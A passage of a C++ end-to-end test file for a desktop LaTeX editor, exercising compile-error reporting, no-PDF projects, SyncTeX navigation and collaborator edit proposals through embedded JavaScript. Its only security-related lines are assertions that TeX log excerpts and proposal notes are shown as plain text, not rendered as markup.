              badgeClass: badge.className, items: problems(), injected: !!document.body.dataset.hacked,
              images: $('compileLogBody').querySelectorAll('img').length};
    )JS");
    // During a compile the button is disabled as well as relabelled, so a second click cannot
    // start another run over the same files.
    EXPECT_EQ(a["during"]["label"], "Compiling…");
    EXPECT_EQ(a["during"]["disabled"], true);
    EXPECT_EQ(a["label"], "Recompile");
    EXPECT_EQ(a["status"], "Compiled with errors");
    // The log drawer opened without a click: a compile with errors shows its problems by itself.
    EXPECT_EQ(a["drawer"], true);
    ASSERT_FALSE(a["items"].empty()) << a.dump();
    // TeX reports the undefined command and what followed from it; the badge counts the errors.
    EXPECT_EQ(a["badge"], std::to_string(a["items"].size()));
    EXPECT_EQ(a["badgeClass"], "log-badge has-count error");
    // The undefined macro is named, and the source text TeX shows follows.
    EXPECT_EQ(a["items"][0], "errorchapters/two.tex:3Undefined control sequence: \\undefinedcommandxyz\\undefinedcommandxyz");
    // The tab, like the badge, is compared with the number of listed entries instead of a fixed
    // number, because how many errors follow from the first depends on the TeX in use.
    EXPECT_EQ(a["tab"], "Problems (" + std::to_string(a["items"].size()) + ")");
    EXPECT_NE(a["summary"].get<std::string>().find("pdflatex failed ("), std::string::npos);
    // The source excerpt reaches the problem list as text. Had it been put in as markup, the image
    // would exist and its handler would have set the mark on the body.
    EXPECT_EQ(a["injected"], false);
    EXPECT_EQ(a["images"], 0);
    editor.shot("compile-errors");

    const auto b = editor.run(R"JS(
      $('compileLogBody').querySelector('.log-item.error').click();
      await until(() => wb.state.editor.relPath === 'chapters/two.tex' && ed().flashedLine() === 3, 5000);
      const jumped = {rel: wb.state.editor.relPath, cursor: ed().cursor(), flash: ed().flashedLine(),
                      marks: document.querySelectorAll('.cm-lint-marker-error').length};
      $('tabLogRaw').click();
      const raw = $('compileLogBody').querySelector('pre.raw-log').textContent;
      const rawTab = $('tabLogRaw').classList.contains('active');
      // Dark theme: errors stay errors.
      $('appThemeSelect').value = 'dark';
      $('appThemeSelect').dispatchEvent(new Event('change', {bubbles: true}));
      $('tabLogProblems').click();
      await frame();
      const editorBg = getComputedStyle(document.querySelector('.cm-editor')).backgroundColor;
      return {jumped, rawHasLog: raw.includes('Undefined control sequence'), rawTab, editorBg, injected: !!document.body.dataset.hacked};
    )JS");
    EXPECT_EQ(b["jumped"]["rel"], "chapters/two.tex");
    // The cursor goes to the start of the reported line, as a problem carries a line but no
    // column.
    EXPECT_EQ(b["jumped"]["cursor"], (json{{"line", 3}, {"column", 1}}));
    EXPECT_EQ(b["jumped"]["flash"], 3);
    EXPECT_EQ(b["jumped"]["marks"], 1);
    EXPECT_EQ(b["rawHasLog"], true);
    EXPECT_EQ(b["rawTab"], true);
    EXPECT_EQ(b["editorBg"], "rgb(27, 31, 39)");
    // Checked a second time because the raw log was on screen by now, and it contains the same
    // text by another way of display.
    EXPECT_EQ(b["injected"], false);
    editor.shot("compile-errors-dark");

    // Fixing the file and compiling again shows a clean result.
    const auto c = editor.run(R"JS(
      ed().setCursor(3, 1);
      const line = ed().getText().split('\n')[2];
      for (let i = 0; i < line.length; i++) key({key: 'Delete', code: 'Delete', keyCode: 46});
      ed().typeText('Fixed.');
      // Ctrl+S in the editor saves and compiles.
      await compiled(() => key({key: 's', code: 'KeyS', keyCode: 83, ctrlKey: true}));
      return {status: pill(), badge: $('btnToggleLogs').querySelector('.log-badge').className, dirty: wb.state.editor.dirty,
              hint: $('compileLogBody').textContent};
    )JS");
    // The line was removed with as many Delete presses as it has characters, then retyped. Ctrl+S
    // alone both saved the text and started the compile, so nothing is left unsaved.
    EXPECT_EQ(c["dirty"], false);
    EXPECT_NE(c["status"].get<std::string>().rfind("Compiled (", 0), std::string::npos) << c.dump();
    EXPECT_NE(c["hint"].get<std::string>().find("Compiled cleanly"), std::string::npos) << c.dump();
}

// Waits for the page's compile (started by a real click) to answer.
constexpr const char* kCompileAnswered = R"JS(
      await until(() => wb.state.editor.lastCompile !== window.__compileBefore && !wb.state.editor.compiling, 25000);
      await idle();
)JS";

// With no PDF to show, the program works on the source itself: it opens main.tex, compiles it
// without being asked and lists why no PDF came out. The test then follows the same page through a
// repeated failure to the first success, where the PDF takes over.
TEST(LatexEditor, a_project_that_makes_no_pdf_opens_its_main_file_with_the_errors_and_recompiles) {
    Project project(false);
    test_support::write_file(project.dir / "main.tex",
                             "\\documentclass{article}\n"
                             "\\begin{document}\n"
                             "\\input{sections/intro}\n"
                             "Body text.\n"
                             "\\end{document}\n");
    // The project's other chapters stay in the folder but the new main file does not use them. It
    // asks for sections/intro.tex, which does not exist, and that stops TeX before a page is
    // written.
    OPEN(editor, project);
    // No click starts the first compile, so the wait is for lastCompile to be set by opening the
    // project. The underline is waited for separately, since it is drawn into the editor after the
    // result has arrived.
    const auto a = editor.run(R"JS(
      await until(() => wb.state.editor.relPath && ed() && ed().getText() && wb.state.editor.lastCompile, 25000);
      await until(() => document.querySelector('.cm-lintRange-error'), 5000);
      const notice = $('pagesColumn').querySelector('.center-state');
      return {path: wb.state.path, rel: wb.state.editor.relPath, first: ed().getText().split('\n')[2],
              select: $('texFileSelect').selectedOptions[0].textContent, drawer: $('compileLogDrawer').classList.contains('visible'),
              items: problems(), underlined: [...document.querySelectorAll('.cm-lintRange-error')].map((e) => e.textContent),
              notice: notice ? [notice.querySelector('h3').textContent, notice.querySelector('p').textContent] : null,
              title: $('docTitle').textContent};
    )JS");
    // With no PDF, the path that the page works with is the source file's own. It changes to
    // main.pdf once a compile succeeds, as the last part of this test checks.
    EXPECT_EQ(a["path"], (project.dir / "main.tex").string());
    EXPECT_EQ(a["rel"], "main.tex");
    EXPECT_EQ(a["first"], "\\input{sections/intro}");
    EXPECT_EQ(a["select"], "main.tex ★");
    EXPECT_EQ(a["drawer"], true);
    ASSERT_FALSE(a["items"].empty()) << a.dump();
    EXPECT_EQ(a["items"][0], "errormain.tex:3LaTeX Error: File `sections/intro.tex' not found.\\input{sections/intro}");
    // The reported line is underlined over its whole text, not only the file name that could not
    // be found.
    EXPECT_EQ(a["underlined"], (json{"\\input{sections/intro}"}));
    // The place where the pages would be explains what happened and what to do next, instead of
    // staying blank.
    EXPECT_EQ(a["notice"], (json{"The PDF of main.tex could not be made", "Fix the errors listed under Problems, then press ▶ Recompile."}));
    EXPECT_EQ(a["title"], "main.tex");
    editor.shot("no-pdf-problems");

    // Recompile, clicked with the mouse, compiles the source and says so.
    (void)editor.run("window.__compileBefore = wb.state.editor.lastCompile;");
    // A real mouse click through the driver, unlike click() in a script, also needs the button to
    // be visible and not covered. The last result was stored on window just before, because the
    // click and the wait for its answer are in separate scripts and share no local names.
    editor.click("#btnCompile");
    // The stored result is compared by identity: a new object in lastCompile means that this
    // compile has answered, even if it says the same as the one before.
    const auto b = editor.run(std::string(kCompileAnswered) + R"JS(
      return {status: pill(), items: problems(), path: wb.state.path, drawer: $('compileLogDrawer').classList.contains('visible')};
    )JS");
    EXPECT_EQ(b["status"], "Compile failed — see Logs");
    EXPECT_EQ(b["path"], a["path"]);
    EXPECT_EQ(b["drawer"], true);
    // A repeated failure lists the same problems again. Entries must replace the old ones, not
    // pile up behind them.
    EXPECT_EQ(b["items"], a["items"]);
    editor.shot("no-pdf-recompiled");

    // With the missing file written, the next Recompile makes the PDF, which takes the source's place.
    test_support::write_file(project.dir / "sections/intro.tex", "The introduction.\n");
    (void)editor.run("window.__compileBefore = wb.state.editor.lastCompile;");
    // The earlier result is stored anew before this click. With the old mark still in place, the
    // wait would be satisfied at once by the previous compile.
    editor.click("#btnCompile");
    // After the compile answers, the PDF still has to be loaded and drawn, so the script waits for
    // a canvas before it looks at the pages.
    const auto c = editor.run(std::string(kCompileAnswered) + R"JS(
      await until(() => wb.state.pdfDoc && document.querySelector('#pagesColumn canvas'), 10000);
      return {status: pill(), path: wb.state.path, rel: wb.state.editor.relPath, pages: wb.state.numPages,
              notice: !!$('pagesColumn').querySelector('.center-state')};
    )JS");
    // The document is now the PDF, while the editor keeps the source file it had open; the switch
    // must not close or change it.
    EXPECT_EQ(c["path"], (project.dir / "main.pdf").string());
    EXPECT_EQ(c["rel"], "main.tex");
    EXPECT_EQ(c["pages"], 1);
    EXPECT_EQ(c["notice"], false);
    EXPECT_EQ(c["status"].get<std::string>().rfind("Compiled (", 0), 0u) << c.dump();
    editor.shot("no-pdf-fixed");
}

// This covers the same failure reached through the native dialog, with the page in Chinese and
// dark. The empty state file takes away the workspace folder, so the start page with its open
// button is what comes up.
TEST(LatexEditor, open_file_on_a_source_that_makes_no_pdf_opens_it_with_the_errors_in_chinese) {
    Project project(false);
    test_support::write_file(project.dir / "main.tex",
                             "\\documentclass{article}\n\\begin{document}\nHello \\foo bar\n\\input{sections/intro}\n\\end{document}\n");
    // A start without a folder, in Chinese and the dark theme.
    OPEN(editor, project, {}, [](const fs::path& data) { (void)state::write_json_atomic(data / "state.json", json::object()); });
    (void)editor.run("localStorage.setItem('vlx_ui_lang', 'zh'); localStorage.setItem('vlx_theme_pref', 'dark');");
    // Language and theme were put into local storage by a script, and the page takes them up when
    // it loads again.
    editor.reload();
    (void)editor.run("await until(() => $('btnCenterOpenLocal'), 20000);");
    // The click must come from the driver: it opens a native dialog outside the page, which the
    // helper below then answers with keys on the same display.
    editor.click("#btnCenterOpenLocal");
    // The dialog is looked up by its English title although the page is in Chinese. A change to
    // that title has to be made here too, or the search runs out after about 20 s.
    ASSERT_TRUE(window_test::answer_file_dialog(editor.screen(), "Open PDF or LaTeX File", project.dir / "main.tex"));
    const auto a = editor.run(R"JS(
      await until(() => wb.state.editor.relPath && ed() && ed().getText() && problems().length, 25000);
      const notice = $('pagesColumn').querySelector('.center-state');
      return {path: wb.state.path, rel: wb.state.editor.relPath, status: pill(), tab: $('tabLogProblems').textContent,
              items: problems(), notice: notice && notice.querySelector('h3').textContent,
              theme: document.documentElement.getAttribute('data-theme')};
    )JS");
    EXPECT_EQ(a["path"], (project.dir / "main.tex").string());
    EXPECT_EQ(a["rel"], "main.tex");
    EXPECT_EQ(a["status"], "编译失败 — 请查看日志");
    // The heading is translated, but the entries under it keep TeX's own English wording. Four is
    // what these two mistakes produce together: the two checked below and what follows from them.
    EXPECT_EQ(a["tab"], "问题 (4)");
    ASSERT_EQ(a["items"].size(), 4u) << a.dump();
    // TeX shows a source line as far as it had read when the error came up, so the excerpt ends at
    // \foo and leaves out "bar".
    EXPECT_EQ(a["items"][0], "errormain.tex:3Undefined control sequence: \\fooHello \\foo");
    EXPECT_EQ(a["items"][1], "errormain.tex:4LaTeX Error: File `sections/intro.tex' not found.\\input{sections/intro}");
    EXPECT_EQ(a["notice"], "无法生成 main.tex 的 PDF");
    EXPECT_EQ(a["theme"], "dark");
    editor.shot("no-pdf-open-file-zh-dark");
}

TEST(LatexEditor, a_click_in_the_files_tree_on_a_source_that_makes_no_pdf_opens_it_with_the_errors) {
    // A folder of two papers: good/ has its PDF, bad/ cannot make one.
    Project project(false);
    // The standard project's files are removed so that the folder holds the two papers and nothing
    // else. A main file left at the top would be a third candidate for the program to open at the
    // start.
    for (const char* rel : {"main.tex", "refs.bib", "chapters"}) fs::remove_all(project.dir / rel);
    // good/ exists to give the page a working PDF first. The test is then about replacing a shown
    // document with one that has none.
    test_support::write_file(project.dir / "good/main.tex", "\\documentclass{article}\n\\begin{document}\nGood paper.\n\\end{document}\n");
    test_support::write_file(project.dir / "bad/main.tex",
                             "\\documentclass{article}\n\\begin{document}\n\\input{sections/intro}\n\\end{document}\n");
    // A single pdflatex run is enough here, as this paper has no references or bibliography that
    // would need further passes.
    auto cmd = shell_env::command_with_path("pdflatex");
    cmd.args = {"-interaction=nonstopmode", "main.tex"};
    cmd.cwd = project.dir / "good";
    cmd.out = platform::process::Stdio::Null;
    cmd.err = platform::process::Stdio::Null;
    (void)run_for(cmd, 60);
    // Checked before the window opens, because a failed build would otherwise surface much later
    // as a timeout in opened(), with nothing to tell the cause.
    ASSERT_TRUE(fs::exists(project.dir / "good/main.pdf"));
    OPEN(editor, project);
    (void)editor.run(R"JS(
      await opened();
      await until(() => document.querySelector('button.tree-file[title="bad/main.tex"]'), 5000);
    )JS");
    // The Files panel opens from the rail, then the row of bad/main.tex.
    editor.click("[data-rail-tab=\"files\"]");
    (void)editor.run("await until(() => document.querySelector('button.tree-file[title=\"bad/main.tex\"]').getBoundingClientRect().width > 0, 5000);");
    // The row is in the page before the panel is opened, but without a size. The script before
    // this waits for a width above 0, since a click from the driver needs a visible target.
    editor.click("button.tree-file[title=\"bad/main.tex\"]");
    // Several conditions are joined because the path, the editor's text and the problem list
    // change at different moments. Checking for sections/intro in the text keeps good/main.tex
    // from passing as the new file, as both are called main.tex.
    const auto a = editor.run(R"JS(
      await until(() => wb.state.path.endsWith('/bad/main.tex') && wb.state.editor.relPath && ed().getText().includes('sections/intro')
                        && problems().length, 25000);
      const notice = $('pagesColumn').querySelector('.center-state');
      return {rel: wb.state.editor.relPath, doc: !!wb.state.pdfDoc, items: problems(), notice: notice && notice.querySelector('h3').textContent,
              status: pill(), pages: $('pageTotal').textContent};
    )JS");
    // The name is relative to the paper's own folder, so it is main.tex and not bad/main.tex.
    EXPECT_EQ(a["rel"], "main.tex");
    // The PDF of good/ was on screen before. It has to go, or the page would show one paper beside
    // the source of another.
    EXPECT_EQ(a["doc"], false);
    ASSERT_FALSE(a["items"].empty()) << a.dump();
    EXPECT_EQ(a["items"][0], "errormain.tex:3LaTeX Error: File `sections/intro.tex' not found.\\input{sections/intro}");
    EXPECT_EQ(a["notice"], "The PDF of main.tex could not be made");
    EXPECT_EQ(a["status"], "Compile failed — see Logs");
    EXPECT_EQ(a["pages"], "/ -");
    editor.shot("no-pdf-tree-click");
}

// This is the counterpart of the tests without a PDF: here one is already loaded when the project
// breaks. The page keeps showing what it has in memory, even though the file behind it is gone.
TEST(LatexEditor, a_project_that_compiled_before_keeps_its_pdf_on_screen_when_it_breaks) {
    Project project;
    OPEN(editor, project);
    (void)editor.run("await opened();");
    // A page is shipped before the missing file stops TeX, so TeX deletes the old PDF on disk.
    const std::string broken = test_support::read_file(project.dir / "main.tex");
    // The insertion point is searched for and asserted, since substr would throw if the marker
    // were not found.
    const auto at = broken.find("\\bibliographystyle");
    ASSERT_NE(at, std::string::npos);
    test_support::write_file(project.dir / "main.tex",
                             broken.substr(0, at) + "\\clearpage\n\\input{sections/missing}\n" + broken.substr(at));
    (void)editor.run(R"JS(
      await until(() => ed().getText().includes('sections/missing'), 10000);
      window.__compileBefore = wb.state.editor.lastCompile;
    )JS");
    // The script before this waited until the editor had taken up the changed file. Compiling
    // sooner could run into a conflict between the editor's text and the disk.
    editor.click("#btnCompile");
    // The count of stat_pdf calls stands for watcher rounds. Right after the compile the old pages
    // would still be there in any case; what matters is that they survive later looks at a file
    // that no longer exists.
    const auto a = editor.run(std::string(kCompileAnswered) + R"JS(
      // Two more rounds of the watcher see the PDF gone from disk.
      const seen = calls('stat_pdf');
      await until(() => calls('stat_pdf') >= seen + 2, 10000);
      await idle();
      const stats = calls('stat_pdf') - seen;
      return {status: pill(), items: problems(), path: wb.state.path, doc: !!wb.state.pdfDoc, stats,
              canvases: $('pagesColumn').querySelectorAll('canvas').length, notice: !!$('pagesColumn').querySelector('.center-state')};
    )JS");
    // This checks the test's own premise. If TeX had left the old PDF in place, the expectations
    // below would hold without proving anything.
    EXPECT_FALSE(fs::exists(project.dir / "main.pdf"));
    EXPECT_EQ(a["status"], "Compile failed — see Logs");
    ASSERT_FALSE(a["items"].empty()) << a.dump();
    EXPECT_EQ(a["items"][0], "errormain.tex:11LaTeX Error: File `sections/missing.tex' not found.\\input{sections/missing}");
    // The path still names the PDF that is gone. It stays the page's document, so a later
    // successful compile can refresh it in place.
    EXPECT_EQ(a["path"], (project.dir / "main.pdf").string());
    EXPECT_EQ(a["doc"], true);
    EXPECT_GT(a["canvases"], 0);
    EXPECT_EQ(a["notice"], false);
    editor.shot("broken-keeps-pdf");
}

// Three ways of linking page and source are covered in turn: SyncTeX in both directions, a jump
// blocked by edits that cannot be saved, and the text match used once the SyncTeX file is removed.
// The later parts rely on the file that the earlier ones left open.
TEST(LatexEditor, synctex_goes_from_a_pdf_click_to_the_source_line_and_back) {
    Project project;
    OPEN(editor, project);
    // The click point is given as a share of the page's box, so it does not depend on the zoom
    // that the window happens to have. For the way back the cursor is set in the source, and the
    // flash on the page is followed until it disappears again.
    const auto a = editor.run(R"JS(
      await opened();
      await until(() => $('pageBox1') && $('pageBox1').querySelector('canvas'));
      // Double-click on the first chapter's text, about a third down page 1.
      const box = $('pageBox1');
      // Scrolled within the viewer as a user would: the element's own
      // scrollIntoView would also scroll the page body, which hides its overflow.
      const wrap = $('viewerWrap');
      wrap.scrollTop += box.getBoundingClientRect().top - wrap.getBoundingClientRect().top;
      await frame();
      const r = box.getBoundingClientRect();
      box.querySelector('canvas').dispatchEvent(new MouseEvent('dblclick', {bubbles: true, cancelable: true,
        clientX: r.left + r.width * 0.3, clientY: r.top + r.height * 0.3}));
      await until(() => wb.state.editor.relPath === 'chapters/one.tex' && ed().flashedLine() > 0, 8000);
      const inverse = {rel: wb.state.editor.relPath, line: ed().cursor().line, status: pill()};
      // Back: from a line of the editor to the PDF.
      ed().setCursor(5, 2);
      $('btnSyncForward').click();
      await until(() => document.querySelector('.jump-flash'), 8000);
      const band = document.querySelector('.jump-flash');
      const forward = {status: pill(), page: wb.state.currentPage, inPage: !!band && band.parentElement.id === 'pageBox1',
                       top: band ? parseFloat(band.style.top) : -1};
      forward.gone = await until(() => !document.querySelector('.jump-flash'), 5000);
      return {inverse, forward};
    )JS");
    EXPECT_EQ(a["inverse"]["rel"], "chapters/one.tex");
    const int line = a["inverse"]["line"].get<int>();
    EXPECT_GE(line, 3);
    EXPECT_LE(line, 6);
    // Built from the line found above, so the status must name the same line as the cursor,
    // whichever of the accepted ones it is.
    EXPECT_EQ(a["inverse"]["status"], "chapters/one.tex:" + std::to_string(line));
    EXPECT_EQ(a["forward"]["status"], "Synced to p. 1");
    // The flash has to hang in the box of page 1, as its top offset is measured within that page.
    EXPECT_EQ(a["forward"]["inPage"], true);
    EXPECT_GT(a["forward"]["top"].get<double>(), 0);
    EXPECT_EQ(a["forward"]["gone"], true);
    editor.shot("synctex");

    // Unsaved edits that cannot be saved keep the editor where it is, and say so.
    const auto b = editor.run(R"JS(
      ed().typeText('% unsaved');
      await tool('write_tex_file', {path: wb.state.path, relPath: 'chapters/one.tex', content: 'changed\n', author: 'agent', force: true});
      const box = $('pageBox1');
      const r = box.getBoundingClientRect();
      box.querySelector('canvas').dispatchEvent(new MouseEvent('dblclick', {bubbles: true, cancelable: true,
        clientX: r.left + r.width * 0.3, clientY: r.top + r.height * 0.12}));
      await until(() => /Could not save/.test(pill()), 8000);
      return {status: pill(), rel: wb.state.editor.relPath, banner: $('diskChangeBanner').classList.contains('visible')};
    )JS");
    // The typed text could not be saved because the tool had changed the file meanwhile. Jumping
    // anyway would have lost it, so the editor stays on this file and raises the banner.
    EXPECT_EQ(b["rel"], "chapters/one.tex");
    EXPECT_EQ(b["banner"], true);
    // The message names both the file that could not be saved and the place the click was aimed
    // at. The click higher up on the page belongs to main.tex, so a jump would have had to change
    // files.
    EXPECT_NE(b["status"].get<std::string>().find("Could not save chapters/one.tex, so main.tex:"), std::string::npos) << b.dump();

    // Without the SyncTeX file the back end matches the clicked line's text,
    // which the page reads from the PDF page; twice, the second from what it kept.
    test_support::write_file(project.dir / "chapters/one.tex",
                             "\\section{First chapter}\n\\label{sec:one}\n"
                             "Some text for the first chapter, with 50\\% of the words.\n"
                             "\\begin{theorem}[Main]\nEvery line counts.\n\\end{theorem}\n");
    // The chapter was first written back to its original text, since the match compares it with
    // what the old PDF shows. Without the SyncTeX file the click has to be resolved by the words
    // on the page.
    fs::remove(project.dir / "main.synctex.gz");
    // The click height is computed from the PDF's own text: the item's baseline is converted to
    // screen pixels at the scale of box width to page width, less 4 px to land inside the letters.
    // It is computed again after the pane is hidden and after the zoom, as both move the sentence.
    // main.tex is opened before each jump so that a change of file proves it happened.
    const auto c = editor.run(R"JS(
      await wb.features.call('openTexFile', 'chapters/one.tex', {forceReload: true, discardChanges: true});
      const box = $('pageBox1');
      const r = box.getBoundingClientRect();
      // Just above the baseline of the first chapter's sentence.
      const proxy = await wb.state.pdfDoc.getPage(1);
      const viewport = proxy.getViewport({scale: r.width / proxy.view[2]});
      const item = (await proxy.getTextContent()).items.find((it) => it.str.startsWith('Some text for the first chapter'));
      const y = r.top + viewport.convertToViewportPoint(item.transform[4], item.transform[5])[1] - 4;
      const jumps = [];
      for (let i = 0; i < 2; i++) {
        await wb.features.call('openTexFile', 'main.tex', {discardChanges: true});
        // The flash of the last jump is over and the page is drawn.
        await until(() => !(ed().flashedLine() > 0) && window.__VLX_PDF_LOADED__ && !wb.state.loading && box.querySelector('canvas'), 8000);
        await idle();
        box.querySelector('canvas').dispatchEvent(new MouseEvent('dblclick', {bubbles: true, cancelable: true,
          clientX: r.left + r.width * 0.3, clientY: y}));
        await until(() => wb.state.editor.relPath !== 'main.tex' && ed().flashedLine() > 0, 8000);
        jumps.push({rel: wb.state.editor.relPath, line: ed().cursor().line, status: pill()});
      }
      // With the Code pane hidden the jump shows it first, then the line.
      await wb.features.call('openTexFile', 'main.tex', {discardChanges: true});
      $('btnPaneCode').click();
      await frame();
      const hidden = $('editorPane').style.display === 'none';
      // The PDF pane took the room: the same spot of the page lies elsewhere now.
      await until(() => $('pageBox1').querySelector('.textLayer span'), 5000);
      const wide = $('pageBox1').getBoundingClientRect();
      const wideView = proxy.getViewport({scale: wide.width / proxy.view[2]});
      $('pageBox1').querySelector('canvas').dispatchEvent(new MouseEvent('dblclick', {bubbles: true, cancelable: true,
        clientX: wide.left + wide.width * 0.3, clientY: wide.top + wideView.convertToViewportPoint(item.transform[4], item.transform[5])[1] - 4}));
      await until(() => wb.state.editor.relPath !== 'main.tex' && ed().flashedLine() > 0, 8000);
      await frame();
      const flash = document.querySelector('.cm-synctex-flash');
      const scroller = document.querySelector('.cm-scroller').getBoundingClientRect();
      const at = flash ? flash.getBoundingClientRect() : null;
      jumps.push({rel: wb.state.editor.relPath, line: ed().cursor().line, status: pill(), hidden,
                  shown: $('editorPane').style.display !== 'none', onScreen: !!at && at.top >= scroller.top && at.bottom <= scroller.bottom});
      // Right after a zoom the boxes have their new size while their text
      // still lies at the old one: the line is read from the page instead.
      await wb.features.call('openTexFile', 'main.tex', {discardChanges: true});
      const layerScale = () => Number(($('pageBox1').querySelector('.textLayer') || {style: {getPropertyValue: () => NaN}})
        .style.getPropertyValue('--scale-factor'));
      await until(() => layerScale() === wb.state.scale && $('pageBox1').querySelector('.textLayer span'), 8000);
      $('btnZoomIn').click();
      const zoomed = $('pageBox1').getBoundingClientRect();
      const zoomView = proxy.getViewport({scale: zoomed.width / proxy.view[2]});
      const stale = !!$('pageBox1').querySelector('.textLayer span') && layerScale() !== wb.state.scale;
      $('pageBox1').querySelector('canvas').dispatchEvent(new MouseEvent('dblclick', {bubbles: true, cancelable: true,
        clientX: zoomed.left + zoomed.width * 0.3, clientY: zoomed.top + zoomView.convertToViewportPoint(item.transform[4], item.transform[5])[1] - 4}));
      await until(() => wb.state.editor.relPath !== 'main.tex' && ed().flashedLine() > 0, 8000);
      jumps.push({rel: wb.state.editor.relPath, line: ed().cursor().line, status: pill(), stale});
      return jumps;
    )JS");
    // Four jumps are expected: two from the loop, one with the Code pane hidden and one right
    // after the zoom.
    ASSERT_EQ(c.size(), 4u) << c.dump();
    EXPECT_EQ(c[0]["rel"], "chapters/one.tex") << c.dump();
    EXPECT_EQ(c[0]["line"], 3);
    // The status says that the place was found by text, which also proves that SyncTeX did not
    // answer.
    EXPECT_EQ(c[0]["status"], "chapters/one.tex:3 (text match)");
    // The second jump, answered from kept text, must give exactly what the first one did.
    EXPECT_EQ(c[1], c[0]);
    // Besides the place, the pane must be visible again and the flashed line must lie inside the
    // scroller. A line that was scrolled to while the pane had no size could end up out of view.
    EXPECT_EQ(c[2], (json{{"rel", "chapters/one.tex"}, {"line", 3}, {"status", "chapters/one.tex:3 (text match)"},
                          {"hidden", true}, {"shown", true}, {"onScreen", true}}));
    // "stale" confirms that the click really came while the text layer was still at the old scale.
    // Without it the jump could succeed through the ordinary way and the case would go untested.
    EXPECT_EQ(c[3], (json{{"rel", "chapters/one.tex"}, {"line", 3}, {"status", "chapters/one.tex:3 (text match)"}, {"stale", true}}));
}

// Proposals by two authors are taken through submission, acceptance with a good and with a failing
// compile, rejection and the return to a snapshot. Each script depends on what the one before it
// left pending or accepted.
TEST(LatexEditor, proposals_share_mode_and_snapshots) {
    Project project;
    OPEN(editor, project);
    // The tool calls play the outside collaborator: they go to the back end directly and leave the
    // page's own controls untouched. The page therefore has to find out about the new mode and the
    // proposals by itself, which is why those waits allow 8 s.
    const auto a = editor.run(R"JS(
      await opened();
      const path = wb.state.path;
      // Read-only by default: a collaborator's proposal is refused.
      const refused = (await tool('submit_edit_proposal', {path, relPath: 'chapters/one.tex', proposedContent: 'x', author: 'Eve'})).isError === true;
      $('btnAppSettings').click();
      const select = $('shareModeSelect');
      const initial = select.value;
      select.value = 'propose';
      select.dispatchEvent(new Event('change', {bubbles: true}));
      await until(() => wb.state.shareMode === 'propose', 5000);
      const switched = {status: pill(), stored: (await tool('get_workspace_state', {path})).structuredContent.shareMode};
      // An outside caller switches it; the page follows within a watcher cycle.
      await tool('set_share_permissions', {path, mode: 'edit'});
      await until(() => select.value === 'edit', 8000);
      const followed = select.value;
      $('btnCloseAppSettings').click();
      const base = (await tool('read_tex_file', {path, relPath: 'chapters/one.tex'})).structuredContent.content;
      await tool('submit_edit_proposal', {path, relPath: 'chapters/one.tex', proposedContent: base.replace('Some text', 'Better text'), note: 'Clearer <b>wording</b>', author: 'Ada'});
      await tool('submit_edit_proposal', {path, relPath: 'chapters/two.tex', proposedContent: 'Broken \\undefinedthing\n', note: '', author: 'Bob'});
      await until(() => $('btnProposals').style.display !== 'none', 8000);
      const button = {text: $('btnProposals').textContent, status: pill()};
      $('btnProposals').click();
      await until(() => $('proposalsModalBody').querySelectorAll('.review-item').length === 2, 5000);
      const items = [...$('proposalsModalBody').querySelectorAll('.review-item')].map((i) => ({
        who: i.querySelector('.review-who b:nth-of-type(2)').textContent, tag: i.querySelector('.review-tag').textContent,
        note: i.querySelector('.review-note') ? i.querySelector('.review-note').textContent : null,
        diff: i.querySelector('.diff-line').textContent, buttons: [...i.querySelectorAll('button')].map((b) => b.textContent)}));
      return {refused, initial, switched, followed, button, items, bold: $('proposalsModalBody').querySelectorAll('.review-note b').length};
    )JS");
    EXPECT_EQ(a["refused"], true);
    EXPECT_EQ(a["initial"], "readonly");
    EXPECT_EQ(a["switched"]["status"], "Collaborators can propose edits");
    EXPECT_EQ(a["switched"]["stored"], "propose");
    // The mode was changed by a tool call, not through the select. The settings follow it, so they
    // do not show a permission that is no longer the one in force.
    EXPECT_EQ(a["followed"], "edit");
    EXPECT_EQ(a["button"]["text"], "Proposals (2)");
    EXPECT_EQ(a["button"]["status"], "New collaborator edit proposal (2)!");
    ASSERT_EQ(a["items"].size(), 2u) << a.dump();
    // The newest proposal comes first: Bob's was submitted after Ada's.
    EXPECT_EQ(a["items"][0]["who"], "Bob");
    // The note comes from outside, so its tags are shown as the characters they are. The count of
    // bold elements below confirms that none was created from it.
    EXPECT_EQ(a["items"][1]["note"], "Clearer <b>wording</b>");
    EXPECT_EQ(a["items"][1]["tag"], "pending (+0 / -0)");
    EXPECT_EQ(a["items"][1]["diff"], "(No line changes)");
    EXPECT_EQ(a["items"][1]["buttons"], (json{"Reject", "Accept & Recompile"}));
    EXPECT_EQ(a["bold"], 0);
    editor.shot("proposals");

    // Items are looked up by author at the time of use, because the list is drawn again after an
    // accept and an element held from before could be out of the page. Ada's is taken first, so
    // the good compile is seen before Bob's text breaks the build.
    const auto b = editor.run(R"JS(
      const item = (who) => [...$('proposalsModalBody').querySelectorAll('.review-item')].find((i) => i.textContent.includes(who));
      item('Ada').querySelector('button.primary').click();
      await until(() => /Proposal accepted/.test(pill()), 25000);
      const accepted = {status: pill(), count: wb.state.pendingProposalsCount, ok: wb.state.editor.lastCompile && wb.state.editor.lastCompile.ok};
      // A proposal whose compile fails is accepted, and the status says the compile failed.
      await until(() => item('Bob') && item('Bob').querySelector('button.primary'), 5000);
      item('Bob').querySelector('button.primary').click();
      await until(() => /recompile failed/.test(pill()), 25000);
      const failed = {status: pill(), ok: wb.state.editor.lastCompile.ok, badge: $('btnToggleLogs').querySelector('.log-badge').textContent,
                      button: $('btnProposals').style.display, tags: [...$('proposalsModalBody').querySelectorAll('.review-tag')].map((t) => t.textContent)};
      $('btnCloseProposalsModal').click();
      return {accepted, failed};
    )JS");
    EXPECT_EQ(b["accepted"]["status"], "Proposal accepted & recompiled ✓");
    // Two were pending and one was accepted, which leaves Bob's.
    EXPECT_EQ(b["accepted"]["count"], 1);
    EXPECT_EQ(b["accepted"]["ok"], true);
    // Accepting and compiling are separate results. The text is applied even though it does not
    // compile, and the status has to tell the user both.
    EXPECT_EQ(b["failed"]["status"], "Proposal accepted, but the recompile failed — see Logs");
    EXPECT_EQ(b["failed"]["ok"], false);
    EXPECT_EQ(b["failed"]["badge"], "1");
    // With nothing left to decide, the button disappears; the entries themselves stay in the
    // dialog with their new state.
    EXPECT_EQ(b["failed"]["button"], "none");
    EXPECT_EQ(b["failed"]["tags"], (json{"accepted (+0 / -0)", "accepted (+0 / -0)"}));
    EXPECT_NE(test_support::read_file(project.dir / "chapters/one.tex").find("Better text"), std::string::npos);

    // A rejected proposal leaves the file; a snapshot brings back the text before an accept.
    const auto c = editor.run(R"JS(
      const path = wb.state.path;
